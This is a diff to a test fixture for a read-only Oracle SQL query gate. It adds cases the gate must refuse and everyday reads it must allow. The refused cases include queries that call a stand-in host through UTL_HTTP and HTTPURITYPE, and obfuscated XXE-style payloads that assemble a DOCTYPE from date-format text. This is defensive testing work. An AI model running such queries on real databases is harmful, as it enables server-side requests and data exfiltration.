@@ -12,6 +12,9 @@ const pastes = (call) =>
   "and anything else only as NULL or a plain text";
 const EXTERNAL = `${ONLY}an inline external table (\`EXTERNAL (…)\` or \`EXTERNAL MODIFY\`) reads server files or URLs`;
 const SLASH = "only one statement per call — remove the `/` line";
+const unlisted = (name) =>
+  `${ONLY}${name} is not on the list of the database's own functions that only read; a query may call only ` +
+  "those (such as DBMS_LOB's reads, DBMS_XPLAN's displays and UTL_RAW's conversions)";
 
 export const OUTSIDE_CALLS = [
   ["select httpuritype('http://198.51.100.1/x').getclob() from dual", acts("HTTPURITYPE")],
@@ -57,13 +60,29 @@ export const OUTSIDE_CALLS = [
   ["select 1q'[x']', utl_http.request('http://198.51.100.1/') from dual", acts("UTL_HTTP")],
   ["select apex_mail.send('a@example.com', 'b@example.com', 'hi') from dual", acts("APEX_MAIL")],
   ["select s.nextval from dual", `${ONLY}a sequence's NEXTVAL changes state that no rollback undoes (CURRVAL reads)`],
+  // the database's own packages run only through the members that only read, with or without schema or quotes
+  ["select \"SYS\".\"UTL_LMS\".format_message('<!DO%sTYPE r>', 'C') from dual", unlisted("UTL_LMS.FORMAT_MESSAGE")],
+  ["select apex_string.join(apex_t_varchar2('<!DO', 'CTYPE'), '') from dual", unlisted("APEX_STRING.JOIN")],
+  ["select sdo_util.from_kmlgeometry('<Point/>') from dual", unlisted("SDO_UTIL.FROM_KMLGEOMETRY")],
+  ["select dbms_workload_repository.create_snapshot() from dual", unlisted("DBMS_WORKLOAD_REPOSITORY.CREATE_SNAPSHOT")],
+  ["select * from table(olap_table('aw1 duration session', 'x', 'dml', 'x'))", acts("OLAP_TABLE")],
+  ["select * from table(pyqEval(null, 'xml', 's'))", acts("PYQEVAL")],
+  // a date format's quoted text and a month's name put a document type together
+  ["select xmltype(to_char(date '2020-10-01', '\"<!D\"MON\"YPE r SYSTEM \"\"http://198.51.100.1/\"\"><r/>\"')) from dual",
+    built("XMLTYPE", "TO_CHAR")],
 ];
 
 // Reads the gate passes: a dictionary view, columns named like what it refuses, a plain plan display, an
-// "@" in a literal and in a comment. The stand-in may not know them; they reach it all the same.
+// "@" in a literal and in a comment, an application's package, the read-only members of the database's own,
+// and an XML column read beside text functions. The stand-in may not know them; they reach it all the same.
 export const EVERYDAY_READS = [
   "select application_id, application_name from apex_applications",
   "select 1 as external_id, 2 as job, 3 as \"LOCK\", 4 as \"FILE\" from dual",
   "select * from table(dbms_xplan.display_cursor(null, null, 'ALLSTATS LAST'))",
   "select 'a@example.com' as mail from dual -- user@host",
+  // the application's own packages, the read-only members, XML columns read beside text functions
+  "select xx_pkg.fn(1) from dual",
+  "select dbms_lob.getlength(to_clob('abc')) as n, dbms_random.value as r from dual",
+  "select x.a || '-' from t, xmltable('/r' passing xmltype(t.doc) columns a varchar2(9) path 'a') x " +
+    "where t.src = 'IMPORT'",
 ];
